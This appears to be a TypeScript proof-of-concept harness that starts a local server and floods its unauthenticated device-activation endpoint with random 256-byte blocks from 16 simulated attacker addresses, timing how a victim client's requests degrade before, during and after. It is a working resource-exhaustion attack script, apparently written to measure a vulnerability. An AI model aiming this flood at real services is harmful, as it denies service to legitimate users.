// Unauthenticated RSA: connections posting made-up activation blocks, against a victim's request.
import { randomBytes } from 'node:crypto';
import { attackerAddress, loopAttack } from './lib/attack';
import { beforeDuringAfter, printPhases, secondsFromArgs } from './lib/figures';
import { clientOf, fetchFrom } from './lib/net';
import { serverDirFromArgs, startServerProcess } from './lib/server';

export async function rsaFlood(serverDir = serverDirFromArgs(), seconds = secondsFromArgs(4), loops = 16): Promise<void> {
  const server = await startServerProcess({ serverDir });
  try {
    const victim = clientOf(server);
    await victim.activate();
    const block = () => randomBytes(256).toString('base64');
    const fetches = Array.from({ length: loops }, (_, i) => fetchFrom(attackerAddress(i)));
    const attack = loopAttack(loops, async (i) => {
      const answer = await fetches[i](`${server.addresses.api}/app/device/activation`, {
        method: 'POST',
        headers: { 'content-type': 'application/json', version: '3.2.5' },
        body: block(),
      });
      return `${answer.status}/${((await answer.json()) as { errcode: number }).errcode}`;
    });
    const phases = await beforeDuringAfter(() => victim.post('/app/device/check-version'), attack, seconds * 1000);
    printPhases(`rsa_flood: ${loops} attacker loops of made-up activation blocks (${serverDir})`, phases);
    console.log(`  attacker tried=${attack.tally.total} outcomes(status/errcode) ${attack.tally}`);
  } finally {
    await server.stop();
  }
}

if (import.meta.url === `file://${process.argv[1]}`) await rsaFlood();
